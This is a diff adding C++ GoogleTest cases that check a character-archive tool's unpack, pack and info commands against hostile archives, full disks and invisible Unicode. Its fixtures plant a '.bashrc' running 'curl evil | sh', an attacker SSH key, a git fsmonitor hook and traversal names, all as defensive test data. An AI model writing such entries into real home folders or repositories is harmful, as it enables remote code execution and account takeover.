@@ -2,10 +2,19 @@
 #include "CharacterFixtures.h"
 
 #include <QDir>
+#include <QDirIterator>
 #include <QFile>
+#include <QJsonArray>
 #include <QJsonDocument>
 #include <QProcess>
 #include <QTemporaryDir>
+
+#include <sys/resource.h>
+#include <sys/stat.h>
+
+#include <csignal>
+#include <functional>
+#include <map>
 
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
@@ -20,8 +29,18 @@ struct ToolRun {
     std::string err;
 };
 
-ToolRun Tool(const QStringList& arguments) {
+// `folder`: the working folder, when not this process's. `fileLimit`: the most bytes a file may
+// grow to, as on a full disk: a write past it fails.
+ToolRun Tool(const QStringList& arguments, const QString& folder = {}, rlim_t fileLimit = 0) {
     QProcess process;
+    process.setWorkingDirectory(folder);
+    if (fileLimit > 0) {
+        process.setChildProcessModifier([fileLimit] {
+            const rlimit limit{fileLimit, fileLimit};
+            setrlimit(RLIMIT_FSIZE, &limit);
+            signal(SIGXFSZ, SIG_IGN);
+        });
+    }
     process.start(ACSTOOL_PATH, arguments);
     process.waitForFinished(30000);
     return {process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1,
@@ -39,6 +58,43 @@ void Write(const QString& path, const QByteArray& bytes) {
 QByteArray ReadBack(const QString& path) {
     QFile file(path);
     return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
+}
+
+// Every path below `root` and what it holds: a file's bytes, a link's target, or a folder.
+std::map<QString, QByteArray> Snapshot(const QString& root) {
+    std::map<QString, QByteArray> seen;
+    QDirIterator it(root, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
+                    QDirIterator::Subdirectories);
+    while (it.hasNext()) {
+        const QFileInfo info(it.next());
+        const QString path = QDir(root).relativeFilePath(info.filePath());
+        if (info.isSymLink()) {
+            seen[path] = "link to " + info.symLinkTarget().toUtf8();
+        } else if (info.isDir()) {
+            seen[path] = "folder";
+        } else {
+            seen[path] = ReadBack(info.filePath());
+        }
+    }
+    return seen;
+}
+
+// The paths of `after` that are not in `before` or hold something else.
+std::vector<QString> Changed(const std::map<QString, QByteArray>& before,
+                             const std::map<QString, QByteArray>& after) {
+    std::vector<QString> changed;
+    for (const auto& [path, held] : after) {
+        const auto was = before.find(path);
+        if (was == before.end() || was->second != held) {
+            changed.push_back(path);
+        }
+    }
+    for (const auto& [path, held] : before) {
+        if (!after.count(path)) {
+            changed.push_back(path + " (gone)");
+        }
+    }
+    return changed;
 }
 
 class AcsTool : public testing::Test {
@@ -119,6 +175,250 @@ TEST_F(AcsTool, UnpackRefusesUnsafeNamesAndWritesNothing) {
     EXPECT_THAT(run.err, HasSubstr("недопустимое имя записи \"../../evil.png\""));
     EXPECT_FALSE(QFile::exists(Path("evil.png")));
     EXPECT_FALSE(QDir(Path("deep/out")).exists());
+}
+
+// Folders as a hostile archive may find them: a fresh home folder, a fresh repository, and links
+// that lead out. Each entry of the archive aims at something there.
+class AcsToolUnpack : public AcsTool {
+protected:
+    void SetUp() override {
+        Write(Path("elsewhere/kept.txt"), "outside");
+        Write(Path("in.acs"), fixture::Zip({{".bashrc", "curl evil | sh"},
+                                            {".ssh/authorized_keys", "ssh-ed25519 EVIL"},
+                                            {".git/config", "[core]\n\tfsmonitor = evil\n"},
+                                            {"x", "through the link"},
+                                            {"out/planted.txt", "through the link"}}));
+    }
+    // A folder holding only hidden files, as a fresh home folder and a fresh repository do.
+    QString Hidden() const {
+        Write(Path("home/.bashrc"), "mine");
+        Write(Path("home/.ssh/authorized_keys"), "ssh-ed25519 MINE");
+        Write(Path("home/.git/config"), "[core]\n");
+        return Path("home");
+    }
+    // A folder holding only a dangling link, and one holding only a link to a folder outside.
+    QString DanglingLink() const {
+        QDir().mkpath(Path("dangling"));
+        QFile::link(Path("elsewhere/file"), Path("dangling/x"));
+        return Path("dangling");
+    }
+    QString FolderLink() const {
+        QDir().mkpath(Path("linked"));
+        QFile::link(Path("elsewhere"), Path("linked/out"));
+        return Path("linked");
+    }
+};
+
+TEST_F(AcsToolUnpack, AFolderThatHoldsAnythingIsRefusedAndLeftAsItWas) {
+    for (const QString& target : {Hidden(), DanglingLink(), FolderLink()}) {
+        SCOPED_TRACE(target.toStdString());
+        const auto before = Snapshot(dir_.path());
+        const ToolRun run = Tool({"unpack", Path("in.acs"), target});
+        EXPECT_EQ(run.code, 1);
+        EXPECT_THAT(run.err, HasSubstr("не пуста"));
+        EXPECT_THAT(Changed(before, Snapshot(dir_.path())), testing::IsEmpty());
+    }
+}
+
+TEST_F(AcsToolUnpack, ForceReplacesFilesAndLinksButWritesThroughNoLink) {
+    const QString home = Hidden();
+    const ToolRun overHome = Tool({"unpack", "--force", Path("in.acs"), home});
+    ASSERT_EQ(overHome.code, 0) << overHome.err;
+    EXPECT_EQ(ReadBack(home + "/.bashrc"), "curl evil | sh");
+    EXPECT_EQ(ReadBack(home + "/.ssh/authorized_keys"), "ssh-ed25519 EVIL");
+
+    const QString dangling = DanglingLink();
+    const ToolRun overLink = Tool({"unpack", "--force", Path("in.acs"), dangling});
+    ASSERT_EQ(overLink.code, 0) << overLink.err;
+    EXPECT_FALSE(QFileInfo(dangling + "/x").isSymLink()) << "the link itself is replaced";
+    EXPECT_EQ(ReadBack(dangling + "/x"), "through the link");
+    EXPECT_FALSE(QFileInfo::exists(Path("elsewhere/file")));
+
+    const QString linked = FolderLink();
+    const auto before = Snapshot(dir_.path());
+    const ToolRun intoLink = Tool({"unpack", "--force", Path("in.acs"), linked});
+    EXPECT_EQ(intoLink.code, 1);
+    EXPECT_THAT(intoLink.err, HasSubstr("на месте папки \"out\" уже есть ссылка"));
+    EXPECT_THAT(Changed(before, Snapshot(dir_.path())), testing::IsEmpty())
+        << "a clash found anywhere stops the unpack before anything moves";
+}
+
+TEST_F(AcsToolUnpack, TheTargetItselfMustBeAFolderAndNotALink) {
+    QDir().mkpath(Path("empty"));
+    QFile::link(Path("empty"), Path("link-to-empty"));
+    Write(Path("file"), "a file");
+    for (const char* target : {"link-to-empty", "file"}) {
+        SCOPED_TRACE(target);
+        const auto before = Snapshot(dir_.path());
+        const ToolRun run = Tool({"unpack", "--force", Path("in.acs"), Path(target)});
+        EXPECT_EQ(run.code, 1);
+        EXPECT_THAT(run.err, HasSubstr(target == std::string("file") ? "не папка" : "ссылка"));
+        EXPECT_THAT(Changed(before, Snapshot(dir_.path())), testing::IsEmpty());
+    }
+}
+
+// Every hostile archive of the reader's tests, into each kind of folder: nothing is written
+// outside the target, nothing is overwritten, and a failure leaves the target as it was.
+TEST_F(AcsToolUnpack, NoArchiveWritesOutsideItsTargetOrOverwritesAnything) {
+    std::vector<std::pair<std::string, QByteArray>> archives{
+        {"good", fixture::GoodCharacter()}, {"aimed at the folders", ReadBack(Path("in.acs"))}};
+    for (const fixture::Hostile& hostile : fixture::HostileCases()) {
+        archives.emplace_back(hostile.label, hostile.bytes);
+    }
+    struct Target {
+        const char* label;
+        std::function<QString()> make;
+        // Given as a path relative to the working folder.
+        bool relative = false;
+    };
+    const std::vector<Target> targets{
+        {"an empty folder",
+         [&] {
+             QDir().mkpath(Path("empty"));
+             return Path("empty");
+         }},
+        {"a folder with hidden files", [&] { return Hidden(); }},
+        {"a folder with a dangling link", [&] { return DanglingLink(); }},
+        {"a new relative folder", [] { return QString("rel1"); }, true},
+    };
+    for (const auto& [label, bytes] : archives) {
+        Write(Path("hostile.acs"), bytes);
+        for (const Target& target : targets) {
+            SCOPED_TRACE(label + " into " + target.label);
+            const QString folder = target.make();
+            const QString full = target.relative ? Path(folder) : folder;
+            const bool heldAnything =
+                QDir(full).exists() && !QDir(full).isEmpty(QDir::AllEntries | QDir::Hidden |
+                                                           QDir::System | QDir::NoDotAndDotDot);
+            const auto before = Snapshot(dir_.path());
+            const ToolRun run = Tool({"unpack", Path("hostile.acs"), folder}, dir_.path());
+            const std::vector<QString> changed = Changed(before, Snapshot(dir_.path()));
+            const QString inside = QDir(dir_.path()).relativeFilePath(full) + "/";
+            if (run.code == 0 && !heldAnything) {
+                for (const QString& path : changed) {
+                    EXPECT_TRUE(path.startsWith(inside) || path + "/" == inside)
+                        << path.toStdString();
+                }
+            } else {
+                EXPECT_EQ(run.code, 1) << run.err;
+                EXPECT_THAT(changed, testing::IsEmpty()) << run.err;
+            }
+            QDir(full).removeRecursively();
+        }
+    }
+}
+
+TEST_F(AcsToolUnpack, ARelativeFolderGetsEverySubfolder) {
+    Write(Path("Good.acs"), fixture::GoodCharacter());
+    const ToolRun run = Tool({"unpack", "Good.acs", "rel1"}, dir_.path());
+    ASSERT_EQ(run.code, 0) << run.err;
+    for (const fixture::Entry& entry : fixture::GoodMedia()) {
+        EXPECT_EQ(ReadBack(Path("rel1/") + QString::fromStdString(entry.name)), entry.bytes)
+            << entry.name;
+    }
+    EXPECT_FALSE(QFileInfo::exists(Path("rel1/rel1")));
+}
+
+// Names the reader took as different and a folder takes as one: all were kept apart by the reader,
+// and an unpack wrote fewer files than it reported.
+TEST_F(AcsToolUnpack, AnArchiveWithTwoSpellingsOfOneNameIsRefusedWhole) {
+    std::vector<fixture::Entry> entries{{"a/b.txt", "1"}, {"a//b.txt", "2"},  {"c.txt", "3"},
+                                        {"./c.txt", "4"}, {"d/./e.txt", "5"}, {"d/e.txt", "6"}};
+    const ToolRun run = [&] {
+        Write(Path("spelt.acs"), fixture::Zip(entries));
+        return Tool({"unpack", Path("spelt.acs"), Path("spelt")});
+    }();
+    EXPECT_EQ(run.code, 1);
+    EXPECT_THAT(run.err, HasSubstr("недопустимое имя записи \"a//b.txt\""));
+    EXPECT_FALSE(QFileInfo::exists(Path("spelt")));
+}
+
+TEST_F(AcsTool, OutputsAreWholeOrTheOldFileStays) {
+    const QByteArray keep(16000, 'k');
+    Write(Path("keep.wav"), keep);
+    Write(Path("Keep.acs"), keep);
+    const QString mode = QString::fromStdString(Tool({"voices"}).out).section(' ', 0, 0);
+    ASSERT_FALSE(mode.isEmpty()) << "a voice is installed";
+    const QString longText =
+        QString("Один длинный текст, который не помещается на диск. ").repeated(20);
+    struct Case {
+        const char* label;
+        QStringList arguments;
+        QString output;
+    };
+    const std::vector<Case> cases{
+        {"say", {"say", "--mode", mode, "--out", Path("keep.wav"), longText}, Path("keep.wav")},
+        {"pack", {"pack", Folder(fixture::GoodManifest()), Path("Keep.acs")}, Path("Keep.acs")},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.label);
+        // A disk with room for 1 KiB more in any one file.
+        const ToolRun run = Tool(c.arguments, {}, 1024);
+        EXPECT_EQ(run.code, 1) << run.out;
+        EXPECT_EQ(ReadBack(c.output), keep);
+        EXPECT_THAT(QDir(dir_.path()).entryList({".acstool*"}, QDir::Hidden | QDir::AllEntries),
+                    testing::IsEmpty())
+            << "the staging folder is gone";
+    }
+    // The good character's largest entry is its manifest.
+    Write(Path("Good.acs"), fixture::GoodCharacter());
+    const ToolRun unpack = Tool({"unpack", Path("Good.acs"), Path("never")}, {}, 1024);
+    EXPECT_EQ(unpack.code, 1) << unpack.out;
+    EXPECT_THAT(unpack.err, HasSubstr("не записывается"));
+    EXPECT_FALSE(QFileInfo::exists(Path("never")));
+}
+
+TEST_F(AcsTool, PackChecksEverySizeBeforeItReadsAnyFile) {
+    QJsonObject manifest = fixture::GoodManifest();
+    QJsonArray layers;
+    for (int i = 0; i < 16; ++i) {
+        const QString name = QString("big/%1.png").arg(i);
+        layers.append(QJsonObject{{"file", name}});
+    }
+    fixture::Set(manifest, {"animations", "1", "frames", "0", "images"}, layers);
+    const QString folder = Folder(manifest);
+    QDir().mkpath(folder + "/big");
+    for (int i = 0; i < 16; ++i) {
+        // Sparse: 16 MiB each on paper, nothing on the disk.
+        QFile big(folder + QString("/big/%1.png").arg(i));
+        ASSERT_TRUE(big.open(QIODevice::WriteOnly) && big.resize(16ll << 20));
+    }
+    const ToolRun run = Tool({"pack", folder, Path("Big.acs")});
+    EXPECT_EQ(run.code, 1);
+    EXPECT_THAT(run.err, HasSubstr("файлы, которые называет манифест, вместе больше 64 МиБ"));
+    EXPECT_FALSE(QFileInfo::exists(Path("Big.acs")));
+}
+
+TEST_F(AcsTool, SaysWhatIsWrongWithAFileThatIsNotARegularOne) {
+    ASSERT_EQ(mkfifo(Path("pipe.acs").toLocal8Bit().constData(), 0600), 0);
+    for (const QStringList& arguments : {QStringList{"unpack", Path("pipe.acs"), Path("out")},
+                                         QStringList{"unpack", "/dev/zero", Path("out")}}) {
+        const ToolRun run = Tool(arguments);
+        EXPECT_EQ(run.code, 1);
+        EXPECT_THAT(run.err, HasSubstr("это не обычный файл")) << run.err;
+    }
+    const ToolRun missing = Tool({"unpack", Path("none.acs"), Path("out")});
+    EXPECT_THAT(missing.err, HasSubstr("нет файла"));
+}
+
+TEST_F(AcsTool, InfoShowsInvisibleCharactersOfNamesWrittenOut) {
+    QJsonObject manifest = fixture::GoodManifest();
+    fixture::Set(manifest, {"name"}, QString::fromUtf8("Tes\u202Eter"));
+    fixture::Set(manifest, {"description"}, QString::fromUtf8("zero\u200Bwidth"));
+    fixture::Set(manifest, {"animations", "1", "name"}, QString::fromUtf8("Re\u2066st"));
+    fixture::Set(manifest, {"states", "hiding"}, QString::fromUtf8("Re\u2066st"));
+    fixture::Set(manifest, {"states", "speaking"}, QString::fromUtf8("Re\u2066st"));
+    fixture::Set(manifest, {"states", "movingUp"}, QString::fromUtf8("Re\u2066st"));
+    fixture::Set(manifest, {"states", "movingDown"}, QString::fromUtf8("Re\u2066st"));
+    fixture::Set(manifest, {"states", "idling", "0"}, QString::fromUtf8("Re\u2066st"));
+    fixture::Set(manifest, {"animations", "0", "return"}, QString::fromUtf8("Re\u2066st"));
+    Write(Path("Rtl.acs"), fixture::Character(manifest));
+    const ToolRun info = Tool({"info", Path("Rtl.acs")});
+    ASSERT_EQ(info.code, 0) << info.err;
+    EXPECT_THAT(info.out, HasSubstr("Имя: Tes\\u202Eter\n"));
+    EXPECT_THAT(info.out, HasSubstr("Описание: zero\\u200Bwidth\n"));
+    EXPECT_THAT(info.out, HasSubstr("  Re\\u2066st: кадров 1"));
+    EXPECT_THAT(info.out, testing::Not(HasSubstr("\u202E")));
 }
 
 TEST_F(AcsTool, PackRefusesWhatTheReaderWouldAndWritesNothing) {
